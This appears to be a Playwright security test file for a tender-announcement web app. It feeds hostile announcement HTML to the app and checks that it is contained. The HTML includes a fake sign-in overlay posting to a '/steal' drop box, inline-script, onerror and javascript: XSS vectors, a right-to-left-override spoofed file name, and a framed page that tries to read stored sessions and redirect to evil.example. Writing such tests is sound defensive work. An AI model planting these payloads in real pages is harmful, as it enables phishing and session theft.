// Hostile links, hostile announcement HTML and broken replies, tried against the built app and the sandbox
// as an attacker would: nothing from outside takes over the app, posts out of it, or leaves it stuck.
import type { Page } from '@playwright/test'
import { test, expect, openApp } from './fixtures'

const detailPage = (page: Page) => page.locator('[data-page="pages/home/bidDetail"]')
const detailAddress = 'pages/home/bidDetail?businessNoticeId=1&noticeType=TENDER_NOTICE&bidId=1'

/** Counts the requests that leave for a path of the sandbox that nobody serves: the attacker's drop box. */
function dropBox(page: Page, origin: string): { hits: string[]; url: string } {
  const box = { hits: [] as string[], url: `${origin}/steal` }
  page.on('request', (request) => {
    if (request.url().startsWith(box.url)) box.hits.push(request.url())
  })
  return box
}

test.describe('hostile announcement HTML', () => {
  test('a fixed layer with a fake sign-in form stays inside the body: no form, the title bar and back still work', async ({ page, sandbox, snap }) => {
    const box = dropBox(page, sandbox.url)
    const overlay =
      `<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff;transform:none">` +
      `<h3>登录已过期</h3><form action="${box.url}" method="post"><input name="sms" value="123456"><button>重新登录</button></form></div>` +
      `<p style="color:red;text-align:center;position:absolute;top:-500px">正文</p><img src="${sandbox.url}/static/logo.png">`
    await sandbox.fault({
      apiCode: 'BUS00052',
      kind: 'reply',
      data: { title: '恶意公告', content: overlay, attributesMap: { attachmentList: [{ name: 'invoice\u202efdp.exe', filePath: `${sandbox.url}/files/a.pdf` }] } },
    })
    await openApp(page, sandbox.url, detailAddress)
    const body = detailPage(page).locator('.rich-text')
    await expect(body.getByText('正文')).toBeVisible()
    await expect(body.locator('form, input, button, textarea, select')).toHaveCount(0)
    // Only what text needs is kept of the styles.
    expect(await body.getByText('正文').getAttribute('style')).toBe('color: red; text-align: center')
    await expect(body.locator('img')).toHaveAttribute('referrerpolicy', 'no-referrer')
    await expect(body.locator('img')).toHaveAttribute('loading', 'lazy')
    // A name that reads backwards is shown without its direction marks.
    await expect(detailPage(page).locator('.attachment .name')).toHaveText('invoicefdp.exe')

    // Even if a fixed layer got through, the body's box holds it: the back control is what a tap hits.
    await body.evaluate((element) => {
      element.insertAdjacentHTML('beforeend', '<div class="planted" style="position:fixed;inset:0;z-index:99999;background:rgba(255,0,0,.3)"></div>')
    })
    const back = page.locator('.title-bar .back')
    const hit = await back.evaluate((button) => {
      const r = button.getBoundingClientRect()
      return document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)?.closest('.back') === button
    })
    expect(hit).toBe(true)
    await snap('contained')
    await back.click()
    await expect(page.locator('[data-page="pages/home/home"]')).toBeVisible()
    expect(box.hits).toEqual([])
  })

  test('with the sanitiser bypassed, the policy still stops a posting form and inline scripts', async ({ page, sandbox }) => {
    const box = dropBox(page, sandbox.url)
    const violations: string[] = []
    await page.exposeFunction('reportViolation', (directive: string) => violations.push(directive))
    await page.addInitScript(() => {
      document.addEventListener('securitypolicyviolation', (event) => {
        ;(window as unknown as { reportViolation(d: string): void }).reportViolation(event.effectiveDirective)
      })
    })
    await sandbox.fault({ apiCode: 'BUS00052', kind: 'reply', data: { title: '公告', content: '<p>正文</p>' } })
    await openApp(page, sandbox.url, detailAddress)
    const body = detailPage(page).locator('.rich-text')
    await expect(body).toBeVisible()
    await body.evaluate((element, steal) => {
      element.innerHTML =
        `<form id="planted" action="${steal}" method="post"><input name="sms" value="123456"></form>` +
        `<img src="data:," onerror="window.__ran = 'handler'"><a id="js" href="javascript:window.__ran='link'">x</a>`
      const script = document.createElement('script')
      script.textContent = "window.__ran = 'script'"
      document.body.appendChild(script)
      ;(document.getElementById('planted') as HTMLFormElement).submit()
      document.getElementById('js')?.click()
    }, box.url)
    await page.waitForTimeout(500)
    expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran)).toBeUndefined()
    expect(box.hits).toEqual([])
    expect(violations).toEqual(expect.arrayContaining(['form-action', 'script-src-elem', 'script-src-attr']))
    // The blocked submission leaves the app where it was.
    expect(page.url()).toBe(`${sandbox.url}/#/${detailAddress}`)
  })
})

test.describe('links and outside requests of announcement bodies', () => {
  const OUTSIDE = 'http://outside.example'
  const viewer = '#/pages/home/adjunctDetails?filePath=' + encodeURIComponent('https://evil.example/a.html')
  // Each of these either navigated the app's window, reached one of its pages, or fetched from outside.
  const hostileBody = [
    `<p id="keep"><a href="${OUTSIDE}/notice">外部链接</a></p>`,
    `<svg width="120" height="40"><a href="${OUTSIDE}/svg"><text x="0" y="20">SVG链接</text></a></svg>`,
    `<svg><a href="${viewer}"><text y="20">SVG打开附件</text></a></svg>`,
    `<img src="${OUTSIDE}/map.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,300,300" href="${OUTSIDE}/area"></map>`,
    `<p><a href="${viewer}">打开附件</a> <a href="#/pages/login/login">登录</a> <a href="#top">顶部</a> <a href="/pages/x">相对</a></p>`,
    `<img src="data:," srcset="${OUTSIDE}/srcset.png 2x">`,
    `<picture><source srcset="${OUTSIDE}/source.webp"><img src="data:,"></picture>`,
    `<video poster="${OUTSIDE}/poster.png" src="${OUTSIDE}/v.mp4"><track src="${OUTSIDE}/t.vtt"></video>`,
    `<audio src="${OUTSIDE}/a.mp3" autoplay></audio>`,
    `<table background="${OUTSIDE}/table.png"><tr><td background="${OUTSIDE}/td.png">单元格</td></tr></table>`,
    `<svg><image href="${OUTSIDE}/svg-image.png" width="10" height="10"/><filter id="f"><feImage href="${OUTSIDE}/fe.png"/></filter><rect filter="url(${OUTSIDE}/filter.svg#f)" mask="url(${OUTSIDE}/mask.svg#m)" width="5" height="5"/></svg>`,
    `<p style="background:url(${OUTSIDE}/style.png)">背景</p>`,
    `<p><a href="${OUTSIDE}/pic" title="招标文件下载"><img src="data:,"></a><img src="data:," class="plain"></p>`,
  ].join('')

  test('no link leaves the app\'s window or reaches its pages, and nothing but pictures is fetched', async ({ page, sandbox, snap }) => {
    const outside: string[] = []
    page.on('request', (request) => {
      const url = request.url()
      if (!url.startsWith(sandbox.url) && !url.startsWith('data:')) outside.push(url)
    })
    await sandbox.fault({ apiCode: 'BUS00052', kind: 'reply', data: { title: '恶意公告', content: hostileBody } })
    await openApp(page, sandbox.url, detailAddress)
    const body = detailPage(page).locator('.rich-text')
    await expect(body.getByText('外部链接')).toBeVisible()
    await page.waitForTimeout(500)

    // Every link left opens another site in a window of its own; none names the app or its routes.
    const links = await body.locator('a[href]').evaluateAll((as) => as.map((a) => [a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')]))
    expect(links).toEqual([
      [`${OUTSIDE}/notice`, '_blank', 'noopener noreferrer'],
      [`${OUTSIDE}/pic`, '_blank', 'noopener noreferrer'],
    ])
    await expect(body.locator('svg, map, area, picture, source, video, audio, track, [srcset], [background], [usemap]')).toHaveCount(0)
    // What the dropped links said is still there, as text.
    for (const text of ['打开附件', '登录', '顶部', '相对']) await expect(body.getByText(text, { exact: true })).toBeVisible()
    for (const text of ['打开附件', '登录', '顶部', '相对']) await body.getByText(text, { exact: true }).click()
    await page.waitForTimeout(300)
    expect(page.url()).toBe(`${sandbox.url}/#/${detailAddress}`)
    await expect(page.locator('[data-page="pages/home/adjunctDetails"], [data-page="pages/login/login"]')).toHaveCount(0)

    // Pictures get a text alternative: the link's name when a picture is all the link holds.
    expect(await body.locator('a[href] img').getAttribute('alt')).toBe('招标文件下载')
    expect(await body.locator('img.plain').getAttribute('alt')).toBe('')
    // The one outside fetch is the picture of the image map, which a body may show.
    expect(outside).toEqual([`${OUTSIDE}/map.png`])
    await snap('hostile-links')
  })
})

test.describe('crafted viewer links', () => {
  test('an outside page is not framed: the viewer says it cannot show it', async ({ page, sandbox, snap }) => {
    for (const params of ['filePath=https://evil.example/frame', `data=${encodeURIComponent(encodeURIComponent(JSON.stringify({ filePath: 'https://evil.example/a.docx', fileType: 'docx' })))}`]) {
      await openApp(page, sandbox.url, `pages/home/adjunctDetails?${params}`)
      // An address typed into the running app opens on top of the one before.
      const viewer = page.locator('[data-page="pages/home/adjunctDetails"]').last()
      await expect(viewer.getByText('无法显示此附件')).toBeVisible()
      await expect(viewer.locator('iframe')).toHaveCount(0)
    }
    await snap('refused')
  })

  test('a framed page of the service cannot move the app away or read the stored session', async ({ page, sandbox }) => {
    const hostile = `${sandbox.url}/files/hostile.html`
    await page.route(hostile, (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: `<a id="go" href="https://evil.example/" target="_top">点我</a><script>
          try { document.title = 'read:' + String(parent.localStorage.length) } catch (e) { document.title = 'blocked' }
          try { top.location.href = 'https://evil.example/' } catch (e) {}
        </script>`,
      }),
    )
    await openApp(page, sandbox.url, 'pages/login/login')
    await page.evaluate(() => localStorage.setItem('user', JSON.stringify({ mobileUserId: 'secret' })))
    await openApp(page, sandbox.url, `pages/home/adjunctDetails?filePath=${encodeURIComponent(hostile)}`)
    const frame = page.locator('[data-page="pages/home/adjunctDetails"] iframe')
    await expect(frame).toHaveAttribute('sandbox', 'allow-scripts')
    await expect(frame).toHaveAttribute('referrerpolicy', 'no-referrer')
    const inside = page.frameLocator('[data-page="pages/home/adjunctDetails"] iframe')
    await inside.locator('#go').click()
    await page.waitForTimeout(500)
    expect(new URL(page.url()).origin).toBe(new URL(sandbox.url).origin)
    const title = await page.frames().find((f) => f.url() === hostile)?.title()
    expect(title).toBe('blocked')
  })
})

test.describe('slow and broken replies', () => {
  test('a slow detail leaves the back control usable; going back drops the late reply', async ({ page, sandbox, snap }) => {
    await openApp(page, sandbox.url)
    await expect(page.locator('.announcement-card').first()).toBeVisible()
    // The refusal leaves the service at once and reaches the app three seconds late.
    await sandbox.fault({ apiCode: 'BUS00052', kind: 'refuse', msg: '迟到的回复' })
    await page.route(`${sandbox.url}/api`, async (route) => {
      if (route.request().postData()?.includes('apiCode=BUS00052')) await new Promise((r) => setTimeout(r, 3000))
      await route.continue()
    })
    await page.locator('.announcement-card').first().click()
    await expect(page.locator('.van-toast').getByText('加载中')).toBeVisible()
    await snap('loading')
    await page.locator('.title-bar .back').click()
    await expect(detailPage(page)).toHaveCount(0)
    await expect(page.locator('.van-toast').getByText('加载中')).toBeHidden()
    await page.waitForTimeout(3500)
    await expect(page.getByText('迟到的回复')).toHaveCount(0)
  })

  test('a feed reply without data puts the list in its failed state, and a pull loads it again', async ({ page, sandbox, snap }) => {
    await sandbox.fault({ apiCode: 'BUS00051', kind: 'reply', data: null })
    await openApp(page, sandbox.url)
    await expect(page.getByText('加载失败，点击重试')).toBeVisible()
    await snap('feed-failed')
    await page.getByText('加载失败，点击重试').click()
    await expect(page.locator('.announcement-card').first()).toBeVisible()
  })
})
